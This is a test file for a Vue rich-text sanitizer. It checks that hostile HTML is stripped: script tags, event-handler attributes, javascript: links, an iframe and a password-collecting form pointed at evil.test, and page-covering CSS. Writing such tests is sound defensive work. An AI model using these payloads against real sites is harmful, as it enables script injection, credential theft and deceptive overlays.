/*
 * Feeds hostile and ordinary HTML to the rich text component and checks what is left in the
 * rendered elements. The first group goes through the whole component, so tags, attributes and
 * inline styles are covered together. The second calls textStyle directly, with small style
 * strings that pin down the rules for single declarations.
 */
import { mount } from '@vue/test-utils';
import { afterEach, describe, expect, it } from 'vitest';
import RichText from './RichText.vue';
import { textStyle } from './sanitize';

declare global {
  // The scripts and handlers in the hostile HTML push a word onto this list, so it stays undefined
  // as long as none of them has run.
  interface Window {
    ran?: string[];
  }
}

const shown = (html: string) => mount(RichText, { props: { html } }).element as HTMLElement;
const styleOf = (el: Element | null) => el?.getAttribute('style') ?? null;

// Clears what a test leaves on the shared window and document, so that a mark or element from one
// case cannot affect the next.
afterEach(() => {
  delete window.ran;
  document.body.innerHTML = '';
});

describe('rich text with hostile HTML', () => {
  const hostile = [
    '<script>(window.ran ||= []).push("script")</script>',
    '<img src="x" onerror="(window.ran ||= []).push(\'onerror\')">',
    '<a href="javascript:(window.ran ||= []).push(\'link\')">点我</a>',
    '<a href=" JaVaScRiPt:alert(1)">点我</a>',
    '<div style="position:fixed;top:0;left:0;right:0;bottom:0;inset:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">盖住页面</div>',
    '<span style="position:absolute;z-index:9999;transform:scale(40)">大</span>',
    '<iframe src="https://evil.test/"></iframe>',
    '<form action="https://evil.test/steal"><input name="password"><button>提交</button></form>',
    '<svg><script>(window.ran ||= []).push("svg")</script><foreignObject><div>x</div></foreignObject></svg>',
    '<style>body { display: none } .title-bar { visibility: hidden }</style>',
    '<div class="van-overlay">遮罩</div>',
    '<dialog open>对话框</dialog>',
    '<button popovertarget="p">开</button><div id="p" popover>弹出</div>',
    '<body onload="(window.ran ||= []).push(\'onload\')"><details open ontoggle="(window.ran ||= []).push(\'toggle\')">x</details></body>',
  ].join('');

  it('runs nothing, keeps no element or attribute that can act or cover the page', async () => {
    const el = shown(hostile);
    // Attached to the document and given a frame, so that handlers which need a connected element
    // or a later turn get their chance to run.
    document.body.appendChild(el);
    await new Promise((r) => window.requestAnimationFrame(r));
    expect(window.ran).toBeUndefined();
    expect(el.querySelectorAll('script, style, iframe, form, svg, dialog, [popover], [popovertarget], [class]')).toHaveLength(0);
    for (const node of el.querySelectorAll('*')) {
      // The second argument of expect puts the element's markup in the failure message, which
      // shows which one kept the attribute.
      for (const attr of node.getAttributeNames()) expect(attr, node.outerHTML).not.toMatch(/^on/);
      expect(node.getAttribute('href') ?? '', node.outerHTML).not.toMatch(/javascript/i);
      expect(styleOf(node) ?? '', node.outerHTML).not.toMatch(/position|z-index|transform|inset|top|left|right|bottom/);
    }
    // The cover keeps its colour, text and view-sized box, as a block in the flow of the notice.
    const cover = [...el.querySelectorAll('div')].find((d) => d.textContent === '盖住页面');
    // Both sizes sit exactly at the limit of 100 for their unit and are kept, while position,
    // offsets and z-index are dropped.
    expect(styleOf(cover!)).toBe('width: 100vw; height: 100vh; background: #fff');
    expect(el.textContent).toContain('点我');
  });

  it('keeps ordinary text styling', () => {
    // Written just as textStyle joins its result, with one space after each colon and semicolon,
    // so that the output can be compared for equality.
    const ordinary =
      'color: #ff0000; background-color: rgb(255, 250, 200); font-weight: bold; font-size: 16px; font-style: italic; ' +
      'text-decoration: underline; text-align: center; line-height: 1.8; margin: 10px 0; padding: 4px 8px; text-indent: 2em';
    const el = shown(`<p style="${ordinary}">通知</p><img src="https://cdn.test/a.png" style="width: 100%; max-width: 750px; height: auto">`);
    expect(styleOf(el.querySelector('p'))).toBe(ordinary);
    // 750px equals the limit for px, so it is kept.
    expect(styleOf(el.querySelector('img'))).toBe('width: 100%; max-width: 750px; height: auto');
  });

  it('renders nothing for no text', () => {
    expect(mount(RichText, { props: { html: null } }).element.innerHTML).toBe('');
  });
});

describe('inline style filter', () => {
  // Each row gives a title, the input style and what must be left of it. Sizes are compared with a
  // limit per unit: 101% is over 100, 800px over 750 and 80rem over 40, while calc() is refused as
  // a value before any size is read. Property names are lowercased but values keep their case, so
  // "COLOR :  Red" becomes "color: Red", and the empty part between two semicolons is skipped for
  // lack of a colon.
  it.each([
    [
      'position, offsets, stacking and transforms',
      'position: fixed; top: 0; left: 0; inset: 0; z-index: 99; transform: none; translate: 10px; color: red',
      'color: red',
    ],
    [
      'sizes within the view stay',
      'width: 100%; height: 100vh; max-width: 750px; min-height: 0; width: auto',
      'width: 100%; height: 100vh; max-width: 750px; min-height: 0; width: auto',
    ],
    ['sizes beyond the view go', 'width: 101%; height: 200vh; min-height: 2000px; max-width: 80rem; min-width: 800px; width: calc(100vw + 1px)', ''],
    ['negative margins pull a block over others', 'margin-top: -500px; margin: 0 -20px; padding: 4px; margin-left: 8px', 'padding: 4px; margin-left: 8px'],
    ['escaped or commented properties', 'posit\\69 on: fixed; posi/**/tion: fixed; color: r\\65 d; color: blue /* x */', ''],
    [
      'fetching or computed values',
      'background: url(https://evil.test/t.gif); background-image: none; color: var(--accent); background-color: #eee',
      'background-color: #eee',
    ],
    ['semicolons inside quotes and brackets', 'font-family: "A;B", serif; color: rgb(1, 2, 3); opacity: 0', 'font-family: "A;B", serif; color: rgb(1, 2, 3)'],
    ['case and spacing', '  COLOR :  Red ;; FONT-WEIGHT:700 ', 'color: Red; font-weight: 700'],
  ])('%s', (_name, style, kept) => {
    expect(textStyle(style)).toBe(kept);
  });
});
